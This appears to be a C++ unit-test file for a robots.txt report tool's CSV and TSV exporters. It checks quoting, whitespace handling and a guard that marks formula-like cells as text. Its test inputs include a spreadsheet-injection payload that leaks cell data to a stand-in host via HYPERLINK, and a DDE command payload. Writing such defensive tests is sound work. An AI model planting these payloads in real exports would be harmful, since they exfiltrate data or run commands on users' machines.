// CSV and TSV text, and the tagged table that folds the four tabs into one.

#include "export/csv.h"

#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "core/support/fixtures.h"

namespace korvex {
namespace {

using testing::english;
using Row = std::vector<std::string>;

// CSV quotes a cell only when it holds a quote, comma, CR or LF, doubling each quote; TSV never
// quotes and turns each TAB, CR and LF into one space, so "a\r\nb" becomes "a  b" with two spaces.
TEST(CsvText, Cells) {
  const struct {
    std::string cell;
    std::string csv;
    std::string tsv;
  } cases[] = {
      {"", "", ""},
      {"a\"b", "\"a\"\"b\"", "a\"b"},
      {"a,b", "\"a,b\"", "a,b"},
      {"a\nb", "\"a\nb\"", "a b"},
      {"a\r\nb", "\"a\r\nb\"", "a  b"},
      {"a\tb", "a\tb", "a b"},
      {"a;b", "a;b", "a;b"},
      {" lead", " lead", " lead"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.cell);
    EXPECT_EQ(csv_cell(c.cell), c.csv);
    EXPECT_EQ(tsv_cell(c.cell), c.tsv);
  }
}

// A cell starting with =, +, -, @, TAB or CR gets a leading apostrophe; the apostrophe comes
// before CSV quoting ("-1,5" is marked, then quoted for its comma) and before TSV's space mapping
// ("\t=1" becomes "' =1").
TEST(CsvText, FormulaCellsAreMarkedAsText) {
  const struct {
    std::string cell;
    std::string csv;
    std::string tsv;
  } cases[] = {
      {"=HYPERLINK(\"https://evil.example/?leak=\"&A1,\"x\")", "\"'=HYPERLINK(\"\"https://evil.example/?leak=\"\"&A1,\"\"x\"\")\"",
       "'=HYPERLINK(\"https://evil.example/?leak=\"&A1,\"x\")"},
      {"=1+1", "'=1+1", "'=1+1"},
      {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
      {"-2+3", "'-2+3", "'-2+3"},
      {"@SUM(A1:A9)", "'@SUM(A1:A9)", "'@SUM(A1:A9)"},
      {"\t=1", "'\t=1", "' =1"},
      {"\r=1", "\"'\r=1\"", "' =1"},
      {"-", "'-", "'-"},
      {"+", "'+", "'+"},
      {"-1e999x", "'-1e999x", "'-1e999x"},
      {"-1e999", "'-1e999", "'-1e999"},
      {"-1.", "-1.", "-1."},
      {"--1", "'--1", "'--1"},
      {"-0x10", "'-0x10", "'-0x10"},
      {"-inf", "'-inf", "'-inf"},
      {"-1,5", "\"'-1,5\"", "'-1,5"},
      // Whole numbers stay as they are.
      {"-1", "-1", "-1"},
      {"-2.5", "-2.5", "-2.5"},
      {"+3", "+3", "+3"},
      {"-.5", "-.5", "-.5"},
      {"+1e5", "+1e5", "+1e5"},
      {"-2.5E-3", "-2.5E-3", "-2.5E-3"},
      // Only the first character counts.
      {"a=1", "a=1", "a=1"},
      {" =1", " =1", " =1"},
      {"/-x", "/-x", "/-x"},
  };
  // Both writers run on the same input, so the marking is checked for each format.
  for (const auto& c : cases) {
    SCOPED_TRACE(c.cell);
    EXPECT_EQ(csv_cell(c.cell), c.csv);
    EXPECT_EQ(tsv_cell(c.cell), c.tsv);
  }
}

// Even an empty table yields one line terminator: CRLF for CSV, LF for TSV, the last line
// included.
TEST(CsvText, TablesEndEveryLine) {
  EXPECT_EQ(table_to_csv(Row{}, std::vector<Row>{}), "\r\n");
  EXPECT_EQ(table_to_tsv(Row{}, std::vector<Row>{}), "\n");
  const Row header = {"A", "B"};
  const std::vector<Row> rows = {{"1", "x,y"}, {"", "t\tu"}};
  // The comma cell is quoted in CSV while its TAB cell stays as is; in TSV the comma is left alone
  // and the TAB becomes a space.
  EXPECT_EQ(table_to_csv(header, rows), "A,B\r\n1,\"x,y\"\r\n,t\tu\r\n");
  EXPECT_EQ(table_to_tsv(header, rows), "A\tB\n1\tx,y\n\tt u\n");
}

TEST(TaggedTable, ColumnsOfEveryTab) {
  Report r;
  // emplace, not =: GCC 12 wrongly sees the assignment read an unset string.
  r.source.final_url.emplace("https://a.test/robots.txt");
  r.source.http_status = 200;
  r.source.content_type = "text/plain";
  r.source.fetched_via = "cli";
  r.rules = {RuleRow{3, {"*"}, RuleType::disallow, "/a", 4, {"note"}}};
  r.sitemaps = {SitemapRow{"https://a.test/s.xml", 5, true, {}}};
  r.issues = {Issue{Level::warning, IssueKind::lint, "x", 6, "msg"}};
  r.recon.tech = {"PHP"};
  // No security categories are passed, since nothing here needs them.
  const Table table = tagged_table(r, {}, english());
  EXPECT_EQ(table.header, (Row{"Sheet", "Item", "Type", "Value", "Line", "Status", "Notes"}));
  // Rows go rules, then the source row and sitemaps under "Sitemaps & HTTP", then issues, then
  // recon; the source row is built from status, content type, final address and fetched_via.
  EXPECT_EQ(table.rows,
            (std::vector<Row>{
                {"Rules", "*", "Disallow", "/a", "4", "group 3", "note"},
                {"Sitemaps & HTTP", "robots.txt", "text/plain", "https://a.test/robots.txt", "", "HTTP 200", "fetched via cli"},
                {"Sitemaps & HTTP", "Sitemap", "", "https://a.test/s.xml", "5", "valid URL", ""},
                {"Warnings & traps", "Lint", "warning", "", "6", "", "msg"},
                {"Recon & leaks", "Server technology", "from file extensions", "PHP", "", "", ""},
            }));
  // A report with nothing in it keeps the source row alone.
  EXPECT_EQ(tagged_table(Report{}, {}, english()).rows.size(), 1u);
}

// Splits CSV text into records of fields, honouring quotes.
std::vector<Row> parse_csv(const std::string& text) {
  // Inside quotes a doubled quote is one literal quote and a lone quote closes the field; outside
  // quotes a comma ends the field and a CRLF ends the record.
  std::vector<Row> records;
  Row fields;
  std::string field;
  bool quoted = false;
  for (std::size_t i = 0; i < text.size(); ++i) {
    const char c = text[i];
    if (quoted) {
      if (c == '"' && i + 1 < text.size() && text[i + 1] == '"') {
        field += '"';
        ++i;
      } else if (c == '"') {
        quoted = false;
      } else {
        field += c;
      }
    } else if (c == '"') {
      quoted = true;
    } else if (c == ',') {
      fields.push_back(std::move(field));
      field.clear();
    } else if (c == '\r' && i + 1 < text.size() && text[i + 1] == '\n') {
      fields.push_back(std::move(field));
      field.clear();
      records.push_back(std::move(fields));
      fields.clear();
      ++i;
    } else {
      field += c;
    }
  }
  return records;
}

TEST(TaggedTable, CsvKeepsSevenFieldsWhateverTheCells) {
  Report r;
  // Commas, quotes, CRLFs and semicolons in every column must stay inside their own cells.
  r.rules = {RuleRow{1, {"a,b", "c\"d"}, RuleType::allow, "/x,\r\n\"y\"", 2, {"n;1", "n\n2"}}};
  r.issues = {Issue{Level::error, IssueKind::syntax, "x", std::nullopt, "line\r\nbreak, \"quoted\""}};
  CompiledConfig config;
  const std::string csv = render_tagged_csv(r, config, english());
  const std::vector<Row> records = parse_csv(csv);
  // Four records: header, rule row, source row and issue row, so index 1 is the rule and index 3
  // the issue.
  ASSERT_EQ(records.size(), 4u);
  for (const Row& record : records) EXPECT_EQ(record.size(), 7u);
  // The two user agents are joined with ", " into one cell, and the comma in "a,b" survives the
  // round trip.
  EXPECT_EQ(records[1][1], "a,b, c\"d");
  EXPECT_EQ(records[1][3], "/x,\r\n\"y\"");
  EXPECT_EQ(records[3][6], "line\r\nbreak, \"quoted\"");
}

TEST(CsvText, TabsAndTsvByKey) {
  Report r;
  r.rules = {RuleRow{1, {"*"}, RuleType::disallow, "/a\tb", 2, {}}};
  // Four tabs in the fixed order rules, sitemaps, issues, recon.
  const std::vector<std::pair<std::string, std::string>> tabs = csv_tabs(r, {}, english());
  ASSERT_EQ(tabs.size(), 4u);
  EXPECT_EQ(tabs[0], (std::pair<std::string, std::string>{"rules", "User-agents,Group,Rule type,Path,Line,Notes\r\n*,1,Disallow,/a\tb,2,\r\n"}));
  EXPECT_EQ(tabs[1].first, "sitemaps");
  EXPECT_EQ(tabs[2].first, "issues");
  // A recon tab with no findings is the header line alone.
  EXPECT_EQ(tabs[3], (std::pair<std::string, std::string>{"recon", "Category,Item,Detail,Line,Notes\r\n"}));

  // Each tab's TSV has its own header, and the TAB inside the path becomes a space.
  EXPECT_EQ(report_tsv(r, {}, english(), "rules"), "User-agents\tGroup\tRule type\tPath\tLine\tNotes\n*\t1\tDisallow\t/a b\t2\t\n");
  const std::optional<std::string> all = report_tsv(r, {}, english(), "all");
  ASSERT_TRUE(all);
  EXPECT_TRUE(all->starts_with("Sheet\tItem\tType\tValue\tLine\tStatus\tNotes\nRules\t*\tDisallow\t/a b\t2\tgroup 1\t\n"));
  // Keys are matched exactly: a different case, an empty key or an unknown one gives nullopt.
  for (const char* key : {"Rules", "ALL", "", "x"}) EXPECT_EQ(report_tsv(r, {}, english(), key), std::nullopt) << key;
}

// The guard holds in all three outputs: the tagged CSV, the per-tab CSV and the TSV.
TEST(TaggedTable, FileTextNeverBecomesAFormula) {
  Report r;
  r.rules = {RuleRow{1, {"=cmd"}, RuleType::disallow, "=HYPERLINK(\"https://evil.example/?leak=\"&A1,\"x\")", 2, {"@x"}}};
  r.issues = {Issue{Level::warning, IssueKind::lint, "x", 2, "+1+1"}};
  CompiledConfig config;
  const std::vector<Row> records = parse_csv(render_tagged_csv(r, config, english()));
  ASSERT_EQ(records.size(), 4u);
  EXPECT_EQ(records[1][1], "'=cmd");
  EXPECT_EQ(records[1][3], "'=HYPERLINK(\"https://evil.example/?leak=\"&A1,\"x\")");
  EXPECT_EQ(records[1][6], "'@x");
  // Issue messages are marked too, not only cells taken from rules.
  EXPECT_EQ(records[3][6], "'+1+1");
  EXPECT_EQ(csv_tabs(r, {}, english())[0].second,
            "User-agents,Group,Rule type,Path,Line,Notes\r\n'=cmd,1,Disallow,"
            "\"'=HYPERLINK(\"\"https://evil.example/?leak=\"\"&A1,\"\"x\"\")\",2,'@x\r\n");
  const std::optional<std::string> tsv = report_tsv(r, {}, english(), "all");
  ASSERT_TRUE(tsv);
  EXPECT_NE(tsv->find("\t'+1+1\n"), std::string::npos) << *tsv;
  EXPECT_NE(tsv->find("\t'=HYPERLINK("), std::string::npos);
  // No field, whether after a TAB or at a line start, may begin with an unmarked "=HYPERLINK".
  for (const std::string& cell : {std::string("\t="), std::string("\n=")})
    EXPECT_EQ(tsv->find(cell + "HYPERLINK"), std::string::npos);
}

}  // namespace
}  // namespace korvex
